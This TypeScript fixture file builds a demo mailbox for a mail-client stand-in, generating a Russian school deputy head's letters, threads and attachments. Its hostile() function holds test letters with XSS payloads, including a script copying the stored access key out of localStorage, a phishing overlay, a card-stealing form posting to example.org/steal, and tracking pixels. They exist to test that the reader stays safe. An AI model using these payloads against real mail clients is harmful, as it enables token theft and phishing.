// The demo mailbox: a deputy head teacher's mail over four months. Seeded
// letters get bodies; hundreds more are generated from a fixed pseudo-random
// sequence (the same mailbox on every start, new ids each time): long threads
// with quoted replies, forwards, embedded `cid:` pictures, attachments of
// several types, and hostile letters that a safe reader must show harmlessly.
import { randomUUID } from "node:crypto";
import type { AttachmentMeta, Letter, LetterKind, LetterSummary } from "../../../web/core/api/types.ts";
import { ACCESS_KEY_STORAGE_KEY } from "../../../web/core/names.ts";

export interface StoredFile {
  meta: AttachmentMeta;
  data: Buffer;
  /** What reading its text gives: "ok", "empty", "unsupported" or "error". */
  readsAs: string;
}

/** A letter as the stand-in keeps it: the record plus what the API derives from. */
export interface StoredLetter extends Omit<Letter, "attachment_meta"> {
  folder: string;
  thread_id: string;
  files: StoredFile[];
  /** Reading state per attachment position; empty until the attachments are read. */
  readings: string[];
  /** Embedded pictures by content id. */
  inline: Record<string, { type: string; data: Buffer }>;
}

/** Written into letters in place of the address of a remote sender's server. */
export const REMOTE_ORIGIN_MARK = "%%REMOTE_ORIGIN%%";

const OWNER = { name: "Анна Белова", addr: "belova@school-sorvalia.ru" };

const MINUTE = 60_000;
const HOUR = 60 * MINUTE;
const DAY = 24 * HOUR;

/** A small fixed pseudo-random sequence, so the mailbox is the same on every start. */
function sequence(seed: number): () => number {
  let state = seed >>> 0;
  return () => {
    state = (state + 0x6d2b79f5) >>> 0;
    let t = state;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

function escapeHtml(text: string): string {
  return text.replace(/&/g, "&amp;").replace(/</g, "&lt;").replace(/>/g, "&gt;").replace(/"/g, "&quot;");
}

function paragraphsHtml(text: string): string {
  return text
    .split(/\n{2,}/)
    .map((paragraph) => `<p>${escapeHtml(paragraph).replace(/\n/g, "<br>")}</p>`)
    .join("\n");
}

function previewOf(text: string): string {
  const flat = text.replace(/\s+/g, " ").trim();
  return flat.length > 140 ? `${flat.slice(0, 139)}…` : flat;
}

// ---- Files ---------------------------------------------------------------

/** A one-page PDF with a line of text. */
function makePdf(line: string): Buffer {
  const stream = `BT /F1 18 Tf 72 720 Td (${line.replace(/[()\\]/g, "")}) Tj ET`;
  const objects = [
    "<< /Type /Catalog /Pages 2 0 R >>",
    "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
    "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>",
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
    "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
  ];
  let body = "%PDF-1.4\n";
  const offsets: number[] = [];
  objects.forEach((object, index) => {
    offsets.push(body.length);
    body += `${index + 1} 0 obj\n${object}\nendobj\n`;
  });
  const xref = body.length;
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const offset of offsets) body += `${String(offset).padStart(10, "0")} 00000 n \n`;
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(body, "latin1");
}

/** Half a second of silence as a WAV file. */
function makeWav(): Buffer {
  const rate = 8000;
  const samples = rate / 2;
  const header = Buffer.alloc(44);
  header.write("RIFF", 0);
  header.writeUInt32LE(36 + samples, 4);
  header.write("WAVEfmt ", 8);
  header.writeUInt32LE(16, 16);
  header.writeUInt16LE(1, 20);
  header.writeUInt16LE(1, 22);
  header.writeUInt32LE(rate, 24);
  header.writeUInt32LE(rate, 28);
  header.writeUInt16LE(1, 32);
  header.writeUInt16LE(8, 34);
  header.write("data", 36);
  header.writeUInt32LE(samples, 40);
  return Buffer.concat([header, Buffer.alloc(samples, 128)]);
}

/** An empty ZIP archive. */
const EMPTY_ZIP = Buffer.concat([Buffer.from([0x50, 0x4b, 0x05, 0x06]), Buffer.alloc(18)]);

const PIXEL_PNG = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==", "base64");

function schoolLogo(): Buffer {
  return Buffer.from(
    `<svg xmlns="http://www.w3.org/2000/svg" width="260" height="56" viewBox="0 0 260 56">` +
      `<rect width="260" height="56" rx="10" fill="#2f496a"/>` +
      `<circle cx="28" cy="28" r="14" fill="#99b1d1"/>` +
      `<text x="52" y="35" font-family="sans-serif" font-size="18" fill="#ffffff">Школа «Сорвалия»</text></svg>`,
    "utf8",
  );
}

function chart(): Buffer {
  const bars = [34, 48, 41, 56, 62]
    .map((height, index) => `<rect x="${20 + index * 36}" y="${80 - height}" width="24" height="${height}" fill="#537cb2"/>`)
    .join("");
  return Buffer.from(
    `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="90" viewBox="0 0 200 90"><rect width="200" height="90" fill="#f1f4f9"/>${bars}</svg>`,
    "utf8",
  );
}

const FILES = {
  schedule: (): StoredFile => ({
    meta: { filename: "Расписание 9 классов.pdf", size: 0, content_type: "application/pdf" },
    data: makePdf("Raspisanie 9 klassov, II chetvert"),
    readsAs: "ok",
  }),
  report: (): StoredFile => ({
    meta: { filename: "Форма отчёта.xlsx", size: 0, content_type: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet" },
    data: Buffer.concat([Buffer.from([0x50, 0x4b, 0x03, 0x04]), Buffer.alloc(2400, 7)]),
    readsAs: "ok",
  }),
  protocol: (): StoredFile => ({
    meta: { filename: "Протокол кафедры 10.12.txt", size: 0, content_type: "text/plain" },
    data: Buffer.from("Протокол заседания кафедры математики\n\n1. План олимпиадной подготовки.\n2. Итоги контрольных работ.\n", "utf8"),
    readsAs: "ok",
  }),
  grades: (): StoredFile => ({
    meta: { filename: "успеваемость.csv", size: 0, content_type: "text/csv" },
    data: Buffer.from("класс;средний балл;пропуски\n9А;4,2;3\n9Б;4,0;7\n9В;3,9;2\n", "utf8"),
    readsAs: "ok",
  }),
  photo: (): StoredFile => ({
    meta: { filename: "стенд.svg", size: 0, content_type: "image/svg+xml" },
    data: chart(),
    readsAs: "empty",
  }),
  archive: (): StoredFile => ({
    meta: { filename: "Работы олимпиады.zip", size: 0, content_type: "application/zip" },
    data: EMPTY_ZIP,
    readsAs: "unsupported",
  }),
  voice: (): StoredFile => ({
    meta: { filename: "голосовое.wav", size: 0, content_type: "audio/wav" },
    data: makeWav(),
    readsAs: "unsupported",
  }),
  scan: (): StoredFile => ({
    meta: { filename: "", size: 0, content_type: "" },
    data: Buffer.from("скан без имени", "utf8"),
    readsAs: "error",
  }),
};

function withSizes(files: StoredFile[]): StoredFile[] {
  return files.map((file) => ({ ...file, meta: { ...file.meta, size: file.data.length } }));
}

// ---- Letters -------------------------------------------------------------

interface Draft {
  subject: string;
  from: [string, string];
  to?: string[];
  text: string;
  html?: string;
  at: number;
  kind?: LetterKind;
  direction?: "inbound" | "sent";
  seen?: boolean;
  folder?: string;
  files?: StoredFile[];
  inline?: StoredLetter["inline"];
  quoteOffset?: number | null;
  summary?: string | null;
  cc?: string[];
  caseSource?: boolean;
}

function letterFrom(draft: Draft, thread: string): StoredLetter {
  const direction = draft.direction ?? "inbound";
  const to = draft.to ?? (direction === "sent" ? ["kafedra@school-sorvalia.ru"] : [OWNER.addr]);
  const files = withSizes(draft.files ?? []);
  return {
    id: randomUUID(),
    subject: draft.subject,
    preview: previewOf(draft.quoteOffset ? draft.text.slice(0, draft.quoteOffset) : draft.text),
    from_name: draft.from[0],
    from_addr: draft.from[1],
    to_addrs: to,
    received_at: new Date(draft.at).toISOString(),
    direction,
    kind: draft.kind ?? "personal",
    flags: draft.seen || direction === "sent" ? ["\\Seen"] : [],
    folder: draft.folder ?? (direction === "sent" ? "Отправленные" : "INBOX"),
    answered: false,
    body_html: draft.html ?? "",
    body_text: draft.text,
    quote_offset: draft.quoteOffset ?? null,
    summary: draft.summary ?? null,
    reply_all: direction === "inbound" ? { to: [draft.from[1], ...to.filter((address) => address !== OWNER.addr)], cc: draft.cc ?? [] } : null,
    is_case_source: draft.caseSource ?? false,
    thread_id: thread,
    files,
    readings: [],
    inline: draft.inline ?? {},
  };
}

function quoteLines(text: string): string {
  return text
    .split("\n")
    .map((line) => (line === "" ? ">" : `> ${line}`))
    .join("\n");
}

function formatQuoteDate(at: number): string {
  const date = new Date(at);
  const two = (value: number) => String(value).padStart(2, "0");
  return `${two(date.getUTCDate())}.${two(date.getUTCMonth() + 1)}.${date.getUTCFullYear()} ${two(date.getUTCHours())}:${two(date.getUTCMinutes())}`;
}

interface Turn {
  from: [string, string];
  text: string;
  at: number;
  direction?: "inbound" | "sent";
  files?: StoredFile[];
  seen?: boolean;
}

/** A conversation: each reply quotes the whole letter before it. */
function conversation(subject: string, turns: Turn[], extra: Partial<Draft> = {}): StoredLetter[] {
  const thread = randomUUID();
  const letters: StoredLetter[] = [];
  let previous: { text: string; html: string; turn: Turn } | null = null;
  turns.forEach((turn, index) => {
    const own = turn.text;
    let text = own;
    let html = paragraphsHtml(own);
    let quoteOffset: number | null = null;
    if (previous) {
      const header = `${formatQuoteDate(previous.turn.at)}, ${previous.turn.from[0]} <${previous.turn.from[1]}> пишет:`;
      text = `${own}\n\n${header}\n${quoteLines(previous.text)}`;
      html = `${paragraphsHtml(own)}\n<div class="quote-head">${escapeHtml(header)}</div>\n<blockquote>${previous.html}</blockquote>`;
      quoteOffset = own.length;
    }
    const direction = turn.direction ?? (turn.from[1] === OWNER.addr ? "sent" : "inbound");
    const other = turns.find((candidate) => candidate.from[1] !== OWNER.addr)?.from[1] ?? "kafedra@school-sorvalia.ru";
    letters.push(
      letterFrom(
        {
          subject: index === 0 ? subject : `Re: ${subject}`,
          from: turn.from,
          to: direction === "sent" ? [other] : [OWNER.addr],
          text,
          html,
          at: turn.at,
          direction,
          seen: turn.seen ?? true,
          files: turn.files,
          quoteOffset,
          ...extra,
        },
        thread,
      ),
    );
    previous = { text, html, turn };
  });
  return letters;
}

const PEOPLE: [string, string][] = [
  ["Ирина Петровна Соколова", "sokolova@school-sorvalia.ru"],
  ["Елена Викторовна Гусева", "guseva@school-sorvalia.ru"],
  ["Сергей Николаевич Зайцев", "zaytsev@school-sorvalia.ru"],
  ["Ольга Андреевна Миронова", "mironova@school-sorvalia.ru"],
  ["Павел Игоревич Лебедев", "lebedev@school-sorvalia.ru"],
  ["Татьяна Юрьевна Волкова", "volkova@school-sorvalia.ru"],
  ["Наталья Смирнова", "n.smirnova@yandex.ru"],
  ["Алексей Ковалёв", "kovalev.alexey@mail.ru"],
  ["Юлия Фёдорова", "fedorova.yu@gmail.com"],
  ["Виктор Павлович Никитин", "director@school-sorvalia.ru"],
  ["Марина Егорова", "egorova-m@bk.ru"],
  ["Роман Тихонов", "r.tikhonov@edu-sorvalia.ru"],
];

const TOPICS: { subject: string; text: string }[] = [
  {
    subject: "Замена уроков на следующей неделе",
    text: "Анна Сергеевна, добрый день!\n\nВ понедельник и вторник меня не будет — еду с командой на городскую олимпиаду. Прошу найти замену на 2-й и 5-й уроки в 8 «А». Материалы к урокам оставлю в учительской.",
  },
  {
    subject: "Родительское собрание в 6 «В»",
    text: "Здравствуйте!\n\nПланирую провести родительское собрание в четверг в 18:00. Можно ли занять актовый зал? Ожидаем около 25 родителей.",
  },
  {
    subject: "Вопрос по аттестации",
    text: "Добрый день!\n\nПодскажите, пожалуйста, до какого числа нужно сдать портфолио на аттестацию? В приказе указано 20-е, а на сайте — 25-е.",
  },
  {
    subject: "Экскурсия в музей",
    text: "Анна Сергеевна, согласуйте, пожалуйста, экскурсию 7 «Б» в краеведческий музей в следующую среду. Выезд после третьего урока, сопровождают два учителя.",
  },
  {
    subject: "Жалоба на расписание кружков",
    text: "Здравствуйте!\n\nМой сын посещает робототехнику и шахматы, и в этой четверти они стоят в одно и то же время. Можно ли что-то сделать?",
  },
  { subject: "Справка об обучении", text: "Добрый день! Нужна справка об обучении для соцзащиты на дочь, Фёдорову Алису, 4 «А». Когда можно забрать?" },
  {
    subject: "Ремонт кабинета 214",
    text: "Коллеги, ремонт в кабинете 214 закончат к пятнице. До этого уроки информатики проходят в 118-м. Прошу учесть при составлении замен.",
  },
  {
    subject: "Итоги контрольных работ",
    text: "Направляю итоги административных контрольных по математике. Средний балл по параллели 9-х — 3,8; по 8-м — 3,6. Подробности в таблице.",
  },
  {
    subject: "Курсы повышения квалификации",
    text: "Анна Сергеевна, открыта запись на курсы по функциональной грамотности. Кого из кафедры направляем? Нужно ответить до конца недели.",
  },
  {
    subject: "Олимпиада по литературе",
    text: "Добрый день! Школьный этап олимпиады по литературе пройдёт в субботу в 10:00. Нужны два организатора в аудитории и один дежурный на этаже.",
  },
  {
    subject: "Перевод ученицы из другой школы",
    text: "Здравствуйте! Мы переезжаем в ваш район и хотели бы перевести дочь во 2 класс. Какие документы нужны и есть ли места?",
  },
  { subject: "График дежурств", text: "Прикладываю график дежурств учителей по этажам на декабрь. Если есть пожелания по переносу — пишите до среды." },
];

const NOISE: { from: [string, string]; subject: string; text: string; kind: LetterKind; folder?: string }[] = [
  {
    from: ["Учительская газета", "news@ug.ru"],
    subject: "Дайджест недели: новые ФГОС и аттестация",
    text: "В этом выпуске: что меняется в аттестации педагогов, как готовиться к ОГЭ по новым демоверсиям, опыт школ региона.",
    kind: "bulk",
    folder: "Рассылки",
  },
  {
    from: ["Просвещение", "info@prosv.ru"],
    subject: "Вебинар: цифровые ресурсы для уроков",
    text: "Приглашаем на бесплатный вебинар о цифровых ресурсах издательства. Начало в 16:00 по Москве.",
    kind: "bulk",
    folder: "Рассылки",
  },
  {
    from: ["Система электронного журнала", "robot@journal.edu.ru"],
    subject: "Сводка успеваемости за неделю",
    text: "Средний балл по школе 4,1. Пропусков без уважительной причины: 12. Незаполненных журналов: 3.",
    kind: "automated",
  },
  {
    from: ["Госуслуги", "no-reply@gosuslugi.ru"],
    subject: "Новое заявление о зачислении",
    text: "Поступило заявление о зачислении в 1 класс. Рассмотрите его в личном кабинете.",
    kind: "automated",
  },
  {
    from: ["Яндекс Календарь", "noreply@calendar.yandex.ru"],
    subject: "Напоминание: совещание при директоре",
    text: "Совещание при директоре начнётся через 1 час в кабинете директора.",
    kind: "calendar",
  },
  {
    from: ["Выигрыш дня", "prize@lucky-win.biz"],
    subject: "Вы выиграли iPhone! Заберите приз сегодня",
    text: "Поздравляем! Ваш адрес выбран победителем. Перейдите по ссылке, чтобы получить приз.",
    kind: "spam",
    folder: "Спам",
  },
];

function generated(now: number): StoredLetter[] {
  const random = sequence(20241215);
  const pick = <T>(items: T[]): T => items[Math.floor(random() * items.length)];
  const letters: StoredLetter[] = [];
  // Ordinary letters and the owner's own short replies, spread over four months.
  for (let index = 0; index < 210; index += 1) {
    const at = now - (2 * DAY + Math.floor(random() * 118 * DAY));
    const topic = pick(TOPICS);
    const person = pick(PEOPLE);
    const sent = random() < 0.22;
    const thread = randomUUID();
    letters.push(
      letterFrom(
        sent
          ? {
              subject: `Re: ${topic.subject}`,
              from: [OWNER.name, OWNER.addr],
              to: [person[1]],
              text: `${person[0].split(" ")[0]}, добрый день!\n\nСпасибо, приняла. Вернусь с ответом до конца недели.\n\nС уважением,\nАнна Сергеевна`,
              at,
              direction: "sent",
            }
          : {
              subject: topic.subject,
              from: person,
              text: `${topic.text}\n\nС уважением,\n${person[0]}`,
              at,
              seen: random() < 0.93,
              files: random() < 0.12 ? [pick([FILES.schedule, FILES.grades, FILES.protocol, FILES.photo])()] : [],
            },
        thread,
      ),
    );
  }
  for (let index = 0; index < 90; index += 1) {
    const noise = pick(NOISE);
    letters.push(
      letterFrom(
        {
          subject: noise.subject,
          from: noise.from,
          text: noise.text,
          html: `<table width="100%" cellpadding="0" cellspacing="0"><tr><td bgcolor="#f1f4f9" style="padding:16px"><h2>${escapeHtml(noise.subject)}</h2><p>${escapeHtml(noise.text)}</p><p><a href="https://example.org/unsubscribe">Отписаться</a></p></td></tr></table>`,
          at: now - Math.floor(random() * 120 * DAY),
          kind: noise.kind,
          folder: noise.folder,
          seen: random() < 0.7,
        },
        randomUUID(),
      ),
    );
  }
  return letters;
}

function threads(now: number): StoredLetter[] {
  const sokolova: [string, string] = ["Ирина Петровна Соколова", "sokolova@school-sorvalia.ru"];
  const me: [string, string] = [OWNER.name, OWNER.addr];
  const olympiad = conversation("Подготовка к олимпиаде по математике", [
    {
      from: sokolova,
      at: now - 9 * DAY,
      text: "Анна Сергеевна, добрый день!\n\nПредлагаю провести школьный этап олимпиады 19 декабря. Нужны кабинет на 30 мест и два проверяющих.",
    },
    { from: me, at: now - 9 * DAY + 3 * HOUR, text: "Ирина Петровна, поддерживаю. Кабинет 214 свободен после четвёртого урока. Проверяющих назначьте сами." },
    { from: sokolova, at: now - 8 * DAY, text: "Спасибо! Проверять будут Зайцев и Миронова. Задания пришлю накануне.", files: [FILES.protocol()] },
    { from: me, at: now - 7 * DAY, text: "Хорошо. Не забудьте согласие родителей на обработку данных участников." },
    { from: sokolova, at: now - 6 * DAY, text: "Согласия собрали у 27 из 30. Остальные принесут в понедельник." },
    { from: me, at: now - 5 * DAY, text: "Отлично, спасибо. Итоговый список участников пришлите, пожалуйста, до пятницы." },
    {
      from: sokolova,
      at: now - 50 * MINUTE,
      seen: false,
      text: "Анна Сергеевна, прикладываю итоговый список и работы прошлого года для разбора.\n\nНужно подписать приказ о проведении до среды. Прошу также согласовать дежурных до пятницы. И нужно разослать родителям памятку до 18 декабря.",
      files: [FILES.schedule(), FILES.archive(), FILES.voice()],
    },
  ]);
  const gusevaPerson: [string, string] = ["Елена Викторовна Гусева", "guseva@school-sorvalia.ru"];
  const substitution = conversation("Замена уроков в пятницу", [
    { from: gusevaPerson, at: now - 30 * HOUR, text: "Анна Сергеевна, в пятницу я на курсах. Кто сможет взять 3-й и 4-й уроки в 5 «Б»?" },
    { from: me, at: now - 29 * HOUR, text: "Елена Викторовна, 3-й урок возьмёт Лебедев, 4-й — Волкова. Оставьте, пожалуйста, план урока." },
    { from: gusevaPerson, at: now - 3 * HOUR, seen: false, text: "Спасибо большое! План оставлю в учительской, в синей папке." },
  ]);
  return [...olympiad, ...substitution];
}

function forwarded(now: number): StoredLetter {
  const own = "Анна Сергеевна, пересылаю письмо управления — нужно подготовить отчёт к 20-му.";
  const forward =
    "---------- Пересылаемое сообщение ----------\nОт: Управление образования <uo@edu-sorvalia.ru>\nТема: Отчёт по движению учащихся\n\nНапоминаем о сроке сдачи отчёта по движению учащихся — 20 декабря. Форма во вложении.";
  const text = `${own}\n\n${forward}`;
  return letterFrom(
    {
      subject: "Fwd: Отчёт по движению учащихся",
      from: ["Виктор Павлович Никитин", "director@school-sorvalia.ru"],
      text,
      html: `${paragraphsHtml(own)}<div class="forward">${paragraphsHtml(forward)}</div>`,
      quoteOffset: own.length,
      at: now - 20 * HOUR,
      seen: true,
      files: [FILES.report()],
    },
    randomUUID(),
  );
}

function withPictures(now: number): StoredLetter {
  const html = `<p><img src="cid:logo@school" alt="Логотип школы"></p>
<p>Уважаемые коллеги!</p>
<p>Приглашаем на новогодний концерт 26 декабря в 17:00 в актовом зале. Программа и рассадка — на стенде у входа.</p>
<p><img src='CID:chart@school' alt="Диаграмма"> <img src="cid:missing@school" alt="Потерянная картинка"></p>
<p>С уважением, оргкомитет<br><img src="cid:logo@school" alt="Логотип школы" width="110"></p>`;
  return letterFrom(
    {
      subject: "Приглашение на новогодний концерт",
      from: ["Оргкомитет концерта", "concert@school-sorvalia.ru"],
      text: "Уважаемые коллеги! Приглашаем на новогодний концерт 26 декабря в 17:00 в актовом зале.",
      html,
      at: now - 4 * HOUR,
      seen: false,
      inline: { "logo@school": { type: "image/svg+xml", data: schoolLogo() }, "chart@school": { type: "image/svg+xml", data: chart() } },
      files: [FILES.photo(), FILES.grades(), FILES.scan()],
    },
    randomUUID(),
  );
}

/** Letters that try everything a letter should never be able to do. */
function hostile(now: number): StoredLetter[] {
  const remote = REMOTE_ORIGIN_MARK;
  const attack = `<html><head><meta http-equiv="refresh" content="0;url=https://example.org/phish">
<base href="https://example.org/">
<link rel="stylesheet" href="${remote}/remote/style.css">
<style>@import url("${remote}/remote/import.css"); body { background: url("${remote}/remote/bg.png"); }
@font-face { font-family: Track; src: url("${remote}/remote/font.woff2"); }</style>
<script>window.top.__letterScriptRan = "script"; parent.localStorage.setItem("stolen", parent.localStorage.getItem("${ACCESS_KEY_STORAGE_KEY}"));</script>
</head><body onload="window.top.__letterScriptRan = 'onload'">
<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#c00;color:#fff;font-size:40px">СРОЧНО ОПЛАТИТЕ СЧЁТ</div>
<p>Уважаемый клиент! Ваш счёт заблокирован. <a href="javascript:window.top.__letterScriptRan='link'">Разблокировать</a></p>
<p><a href="https://example.org/pay" target="_top">Оплатить на сайте</a></p>
<img src="x" onerror="window.top.__letterScriptRan='onerror'">
<svg><script>window.top.__letterScriptRan='svg'</script></svg>
<form action="https://example.org/steal" method="post"><input name="card" placeholder="Номер карты"><button>Отправить</button></form>
<iframe src="https://example.org/frame"></iframe><iframe srcdoc="<script>window.top.__letterScriptRan='nested'</script>"></iframe>
<object data="https://example.org/x.swf"></object><embed src="https://example.org/x.swf">
<img src="${remote}/remote/pixel.png?to=belova" alt="">
</body></html>`;
  const tracking = `<p>Здравствуйте, Анна Сергеевна!</p>
<p>Напоминаем о вебинаре по цифровой образовательной среде.</p>
<p><img src="${remote}/remote/banner.png" alt="Баннер вебинара" width="320" height="80"></p>
<p style="background-image:url('${remote}/remote/cell.png')">Подробности на сайте.</p>
<img src="${remote}/remote/open.gif?id=42" width="1" height="1" alt="">`;
  const rtl = `<p dir="rtl" lang="ar">مرحبا، نود دعوتكم إلى المؤتمر الدولي للتعليم في دبي.</p>
<p dir="rtl" lang="he">שלום, אנו שמחים להזמין אתכם לכנס.</p>
<p>Здравствуйте! Перевод приглашения: приглашаем на международную конференцию по образованию.</p>`;
  const huge = `<p>${"Очень длинная рассылка с таблицами и повторами. ".repeat(23_000)}</p>`;
  return [
    letterFrom(
      {
        subject: "Счёт заблокирован — срочно подтвердите оплату",
        from: ["Служба безопасности банка", "security@bank-alert.example"],
        text: "Уважаемый клиент! Ваш счёт заблокирован.",
        html: attack,
        at: now - 70 * MINUTE,
        seen: false,
      },
      randomUUID(),
    ),
    letterFrom(
      {
        subject: "Вебинар: цифровая образовательная среда",
        from: ["Центр повышения квалификации", "events@cpk-edu.example"],
        text: "Напоминаем о вебинаре по цифровой образовательной среде.",
        html: tracking,
        at: now - 5 * HOUR,
        seen: true,
      },
      randomUUID(),
    ),
    letterFrom(
      {
        subject: "دعوة: المؤتمر الدولي للتعليم — приглашение на конференцию",
        from: ["مكتب المؤتمر", "conference@edu-dubai.example"],
        text: "مرحبا، نود دعوتكم إلى المؤتمر الدولي للتعليم في دبي.",
        html: rtl,
        at: now - 2 * DAY - 5 * HOUR,
        seen: true,
      },
      randomUUID(),
    ),
    letterFrom(
      {
        subject: `О согласовании ${"очень подробного и многословного ".repeat(12)}плана мероприятий на третью четверть учебного года`,
        from: ["Роман Тихонов", "r.tikhonov@edu-sorvalia.ru"],
        text: "Прошу согласовать план мероприятий на третью четверть.",
        at: now - 3 * DAY,
        seen: true,
      },
      randomUUID(),
    ),
    letterFrom(
      {
        subject: "",
        from: ["Сканер учительской", "scanner@school-sorvalia.ru"],
        text: "",
        at: now - 26 * HOUR,
        seen: true,
        files: [FILES.scan()],
      },
      randomUUID(),
    ),
    letterFrom(
      {
        subject: "Полный архив рассылки за год",
        from: ["Архив рассылок", "archive@news-edu.example"],
        text: "Полный архив рассылки.",
        html: huge,
        at: now - 6 * DAY,
        kind: "bulk",
        folder: "Рассылки",
        seen: true,
      },
      randomUUID(),
    ),
  ];
}

/** Gives the seeded letters bodies and adds the rest of the mailbox. */
export function buildMailbox(now: number, seeded: LetterSummary[]): StoredLetter[] {
  const first = seeded.map((summary, index) => {
    const stored = letterFrom(
      {
        subject: summary.subject,
        from: [summary.from_name, summary.from_addr],
        to: summary.to_addrs,
        text: `${summary.preview}\n\nС уважением,\n${summary.from_name}`,
        at: Date.parse(summary.received_at),
        kind: summary.kind,
        direction: summary.direction,
        seen: summary.flags.includes("\\Seen"),
        folder: summary.folder,
        files: index === 0 ? [FILES.schedule()] : index === 3 ? [FILES.report()] : [],
      },
      randomUUID(),
    );
    return { ...stored, id: summary.id, answered: summary.answered, flags: [...summary.flags] };
  });
  const letters = [...first, ...threads(now), forwarded(now), withPictures(now), ...hostile(now), ...generated(now)];
  markAnswered(letters);
  return letters;
}

/** Inbound letters followed by a sent letter in their thread count as answered. */
function markAnswered(letters: StoredLetter[]): void {
  for (const letter of letters) {
    if (letter.direction !== "inbound" || letter.answered) continue;
    const replied = letters.some((other) => other.thread_id === letter.thread_id && other.direction === "sent" && other.received_at > letter.received_at);
    if (replied) {
      letter.answered = true;
      if (!letter.flags.includes("\\Answered")) letter.flags.push("\\Answered");
    }
  }
}

/** A 1×1 picture, standing in for whatever a remote server would send. */
export const REMOTE_PIXEL = PIXEL_PNG;
